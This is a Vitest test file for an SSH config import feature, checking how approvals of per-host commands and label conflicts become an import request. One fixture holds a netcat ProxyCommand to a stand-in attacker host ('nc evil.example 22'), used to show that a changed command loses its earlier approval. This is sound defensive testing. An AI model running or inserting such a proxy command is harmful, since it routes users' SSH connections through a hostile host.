import { describe, expect, it } from 'vitest';
import { commandsByHost, commitPlan, type ImportAnswers, type MigrationPreviewView } from './migration-model';

type Command = MigrationPreviewView['commands'][number];

/** Four hosts whose ids end in `suffix`, as each reading of a text gives new ids. */
function preview(commands: Command[], conflictIds: string[] = [], suffix = ''): MigrationPreviewView {
  const ids = ['plain', 'proxied', 'local', 'own'].map((label) => label + suffix);
  return {
    previewId: 'p1',
    format: 'OpenSSH Config',
    hostCount: ids.length,
    hosts: ids.map((id) => ({ id, label: id.replace(suffix, '') })) as unknown as MigrationPreviewView['hosts'],
    skippedCount: 0,
    skipped: [],
    commands,
    conflicts: conflictIds.map((hostId) => ({ hostId, label: hostId, existingLabel: 'saved', existingWorkspaceId: 'personal' })),
  };
}

const proxy: Command = { hostId: 'proxied', label: 'proxied', kind: 'proxyCommand', command: 'nc %h %p' };
const shell: Command = { hostId: 'local', label: 'local', kind: 'localTransport', command: '' };
const pkcs: Command = { hostId: 'local', label: 'local', kind: 'pkcs11Provider', command: '/usr/lib/p11.so' };

describe('the import plan', () => {
  const base = preview([proxy, shell, pkcs], ['own']);
  const [proxied, local] = commandsByHost(base);
  it.each<[string, ImportAnswers, number, string[], Record<string, string>]>([
    ['nothing answered: hosts with commands and the conflict stay out', { allowed: [], conflicts: {} }, 1, [], {}],
    ['one host allowed, the conflict kept twice', { allowed: [proxied.key], conflicts: { own: 'keepBoth' } }, 3, ['proxied'], { own: 'keepBoth' }],
    ['every command of a host allowed at once, the conflict skipped', { allowed: [local.key], conflicts: { own: 'skip' } }, 2, ['local'], { own: 'skip' }],
    ['an answer for an id that no longer conflicts is not sent', { allowed: [], conflicts: { gone: 'replace' } }, 1, [], {}],
  ])('%s', (_name, answers, count, confirmed, conflicts) => {
    const plan = commitPlan(base, answers);
    expect(plan.count).toBe(count);
    expect(plan.request).toEqual({ previewId: 'p1', confirmedCommandHostIds: confirmed, conflicts });
  });

  it('keeps an allowance across a new reading of the text, but not across a changed command', () => {
    const allowed = { allowed: [proxied.key], conflicts: {} };
    const again = preview([{ ...proxy, hostId: 'proxied_2' }], [], '_2');
    expect(commitPlan(again, allowed)).toMatchObject({ count: 4, request: { confirmedCommandHostIds: ['proxied_2'] } });
    const changed = preview([{ ...proxy, hostId: 'proxied_3', command: 'nc evil.example 22' }], [], '_3');
    expect(commitPlan(changed, allowed)).toMatchObject({ count: 3, request: { confirmedCommandHostIds: [] } });
  });
});
